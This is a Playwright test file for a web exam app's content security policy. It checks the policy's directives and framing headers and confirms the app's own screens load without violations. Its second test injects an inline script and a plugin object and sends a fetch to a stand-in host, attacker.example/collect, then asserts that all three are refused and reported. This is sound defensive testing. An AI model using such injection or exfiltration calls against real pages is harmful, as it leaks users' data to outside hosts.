// The web build's content security policy: present in the page and its header, strict enough to
// stop what it is for, and loose enough that the app's own screens never meet it.
import type { Page } from 'playwright-core';

import { alertDialog } from './alerts';
import { APP_URL, DEMO, signIn, useJourney } from './harness';

const directives = (policy: string) =>
  new Map(
    policy.split(';').map((part) => {
      const [name, ...sources] = part.trim().split(/\s+/);
      return [name, sources.join(' ')] as const;
    }),
  );

const pagePolicy = (page: Page) =>
  page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content')
    .then((value) => value ?? '');

describe('the app under its policy', () => {
  const journey = useJourney();

  test('the page carries the policy, the service adds the framing rule, and no screen meets it', async () => {
    const { page } = journey();
    const reply = await page.goto(`${APP_URL}/`);
    const written = directives(await pagePolicy(page));
    expect(Object.fromEntries(written)).toMatchObject({
      'default-src': "'self'",
      'script-src': "'self' 'report-sample'",
      'object-src': "'none'",
      'base-uri': "'none'",
      'connect-src': `'self' ${APP_URL}`,
      // Pictures: the service's own, https ones and those written into a question.
      'img-src': `'self' ${APP_URL} https: data:`,
    });
    // Nothing the page could run from elsewhere or inline.
    expect(written.get('script-src')).not.toMatch(/unsafe|https?:|data:|\*/);
    expect(written.has('frame-ancestors')).toBe(false);
    const header = directives(reply?.headers()['content-security-policy'] ?? '');
    expect(header.get('frame-ancestors')).toBe("'none'");
    expect(header.get('script-src')).toBe("'self' 'report-sample'");
    expect(reply?.headers()['x-frame-options']).toBe('DENY');

    // The screens that load the most: the dashboard (photo, logo, cards), a report of hostile
    // markup, an exam paper and a file saved through a link.
    await signIn(page, DEMO.withResults);
    await page.getByText('Safety Check - Questions : 2').waitFor();
    await page.waitForLoadState('networkidle');
    await page.goto(`${APP_URL}/exam/report?resultId=505`);
    await page.getByText('Safety Check').first().waitFor();
    await page.goto(`${APP_URL}/exam/examPanel?examName=${encodeURIComponent('Arithmetic Basics')}&paper_id=1001`);
    await page.getByText('2 + 2').first().waitFor();
    await page.goto(`${APP_URL}/dashboard/allDownloads`);
    await page.getByText('Algebra Formula Sheet', { exact: true }).first().click();
    const saved = page.waitForEvent('download');
    await page.getByRole('button', { name: 'Download', exact: true }).first().click();
    expect((await saved).suggestedFilename()).toBe('Algebra Formula Sheet.pdf');
    await alertDialog(page).getByText('Download Complete').waitFor();
    await page.waitForLoadState('networkidle');
  });
});

describe('what the policy stops', () => {
  // The browser logs each refusal too; the harness expects those of the violations taken out below.
  const journey = useJourney();

  test('an injected inline script, a plugin object and a request to another origin are refused and reported', async () => {
    const { page, policyViolations } = journey();
    await page.goto(`${APP_URL}/`);
    await page.getByLabel('Enrollment Number').waitFor();
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true;';
      document.body.appendChild(script);
      const object = document.createElement('object');
      object.data = '/downloads/algebra-formulas.pdf';
      document.body.appendChild(object);
      const sent = await fetch('https://attacker.example/collect').then(
        () => 'sent',
        () => 'refused',
      );
      return { ran: (window as unknown as { __injected?: boolean }).__injected === true, sent };
    });
    expect(outcome).toEqual({ ran: false, sent: 'refused' });
    // The page's policy and the header's each report a refusal. The reports travel on their own:
    // let the page draw frames until all three kinds arrived.
    const seen = () => [...new Set(policyViolations)].sort();
    for (let frame = 0; frame < 200 && seen().length < 3; frame++) {
      await page.evaluate(() => new Promise((resolve) => requestAnimationFrame(resolve)));
    }
    expect(seen()).toEqual([
      'connect-src https://attacker.example/collect',
      `object-src ${APP_URL}/downloads/algebra-formulas.pdf`,
      'script-src-elem inline',
    ]);
    policyViolations.splice(0);
  });
});
